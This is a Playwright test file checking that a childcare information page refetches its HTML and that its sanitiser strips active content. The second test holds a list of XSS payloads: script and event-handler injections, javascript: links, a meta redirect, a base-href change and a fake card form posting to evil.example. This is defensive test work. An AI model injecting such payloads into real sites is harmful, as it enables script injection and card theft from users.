import type { Page } from '@playwright/test';

import { test, expect, openApp, apiUrl, takeRefusals, linkByHand } from './fixtures';

/** Links Grace Miller (three children) by hand and waits for her card. */
async function linkParent(page: Page): Promise<void> {
  await openApp(page, '/my-id');
  await linkByHand(page, '1001', 'Miller');
  await expect(page.locator('app-delegate').filter({ hasText: 'MOX-1001' })).toBeVisible();
  await expect(page.locator('ion-loading')).toHaveCount(0, { timeout: 6000 });
}

async function openChildcare(page: Page): Promise<void> {
  await page.locator('app-delegate').filter({ hasText: 'MOX-1001' }).getByRole('button', { name: 'Childcare Schedule' }).click();
  await expect(page.locator('app-childcare')).toBeVisible();
  await expect(page.locator('app-childcare ion-title')).toHaveText('Childcare Information');
}

const pageBody = '.childcare-page';

test('the childcare button opens the page as formatted text, fetched again on each opening', async ({ page, control }) => {
  await linkParent(page);
  await openChildcare(page);
  const body = page.locator(pageBody);
  await expect(body.locator('table')).toBeVisible();
  await expect(body.locator('ol li').first()).toBeVisible();
  await expect(body.locator('strong, b').first()).toBeVisible();
  await expect(body.locator('a[href]').first()).toBeVisible();
  // Only requests that carry a session are counted here. The count after the second opening takes
  // in all of them, so an extra request without a session would show up there.
  expect((await control.getsTo('api/node/20627')).filter((r) => r.withSession)).toHaveLength(1);

  // The text changes between the two openings, so a page that reused its first copy would not show
  // the new heading.
  await control.setChildcare('<h2>Changed rooms</h2><p>Now in the <strong>Education Building</strong>.</p>');
  await page.locator('app-childcare ion-back-button').click();
  await expect(page.locator('app-my-id app-delegate').first()).toBeVisible();
  await openChildcare(page);
  await expect(page.locator(pageBody).locator('h2')).toHaveText('Changed rooms');
  expect(await control.getsTo('api/node/20627')).toHaveLength(2);
});

/**
 * Entries that set `window.__pwned` leave a label of their own, so a failed check names one that
 * ran; the framed script writes to `parent` because it has a window of its own. Others need no
 * script: they try to add a form, redirect the page, change its base address, load styles or cover
 * the screen.
 */
const payloads = [
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  '<svg><script>window.__pwned = "svg"</script></svg>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  '<embed src="javascript:window.__pwned = \'embed\'">',
  '<body onload="window.__pwned = \'body\'">',
  '<video><source onerror="window.__pwned = \'video\'"></video>',
  '<marquee onstart="window.__pwned = \'marquee\'">x</marquee>',
  '<form action="https://evil.example/steal"><input name="card" placeholder="Card number"><button>Pay</button></form>',
  '<a id="js-link" href="javascript:window.__pwned = \'link\'">Directions</a>',
  '<a href="data:text/html,<script>alert(1)</script>">Data link</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>ion-tab-bar { display: none !important }</style>',
  '<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#fff">Fake screen</div>',
];

test('the childcare page shows its formatting and runs none of its active content', async ({ page, control, policyViolations }) => {
  const link = `${apiUrl}files/childcare/medical-release.pdf`;
  await control.setChildcare(
    `<h2>Drop-off</h2><ol><li>Sign in at the desk</li><li>Collect your tag</li></ol><p><b>Bring</b> the <a href="${link}">medical release</a>.</p>` +
      payloads.join(''),
  );
  await linkParent(page);
  await openChildcare(page);
  const body = page.locator(pageBody);
  await expect(body.locator('h2')).toHaveText('Drop-off');
  await expect(body.locator('ol li')).toHaveText(['Sign in at the desk', 'Collect your tag']);
  await expect(body.locator('b')).toHaveText('Bring');
  await expect(body.getByRole('link', { name: 'medical release' })).toHaveAttribute('href', link);
  const active = await body
    .locator(
      'script, iframe, embed, object, form, input, button, style, svg, meta, base, link, [style], [class], [onerror], [onload], [onstart]',
    )
    .evaluateAll((els) => els.map((el) => el.outerHTML));
  expect(active).toEqual([]);
  // The page stays inside its own box and leaves the app's styles alone.
  await expect(page.locator('ion-tab-bar')).toBeVisible();
  await expect(body.getByText('Fake screen')).toBeVisible();
  const box = await body.getByText('Fake screen').evaluate((el) => getComputedStyle(el).position);
  expect(box).toBe('static');

  await body.getByText('Directions').click();
  await body.getByText('Data link').click();
  await page.waitForTimeout(500);
  expect(new URL(page.url()).pathname).toBe('/my-id/childcare');
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
  // The policy refused the payloads' handlers as the sanitiser parsed them, and nothing else.
  expect(takeRefusals(policyViolations)).toEqual(['base-uri https://evil.example/', 'script-src-attr inline']);
});
